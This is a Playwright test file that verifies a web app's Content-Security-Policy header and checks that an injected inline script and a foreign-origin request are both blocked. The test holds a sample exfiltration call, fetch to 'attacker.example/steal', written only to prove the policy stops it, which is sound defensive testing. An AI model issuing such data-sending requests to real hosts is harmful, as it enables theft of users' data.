import { expect, test } from './support/policy';

test('the built app runs under its policy, and a breach fails the test', async ({
  page,
  policyViolations,
}) => {
  const response = await page.goto('/');
  const header = response?.headers()['content-security-policy'] ?? '';
  for (const directive of ["script-src 'self'", "object-src 'none'", "base-uri 'self'"]) {
    expect(header).toContain(directive);
  }
  // The header adds what a meta tag cannot carry: no framing by any site.
  await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute(
    'content',
    header.replace(/; frame-ancestors 'none'$/, ''),
  );
  expect(header).toMatch(/; frame-ancestors 'none'$/);
  await expect(page.getByRole('button', { name: 'GUARDIAN', exact: true })).toBeVisible();
  expect(policyViolations).toEqual([]);

  // An injected inline script does not run, nor does a call to a foreign origin go out.
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injectedRan = true';
    document.body.append(script);
    const reached = await fetch('https://attacker.example/steal').then(
      () => true,
      () => false,
    );
    return { ran: 'injectedRan' in window, reached };
  });
  expect(outcome).toEqual({ ran: false, reached: false });
  await expect
    .poll(() => policyViolations.join('\n'))
    .toMatch(/script-src-elem[\s\S]*connect-src|connect-src[\s\S]*script-src-elem/);
  // Seen on purpose: the watch would otherwise fail this test at its end.
  policyViolations.length = 0;
});
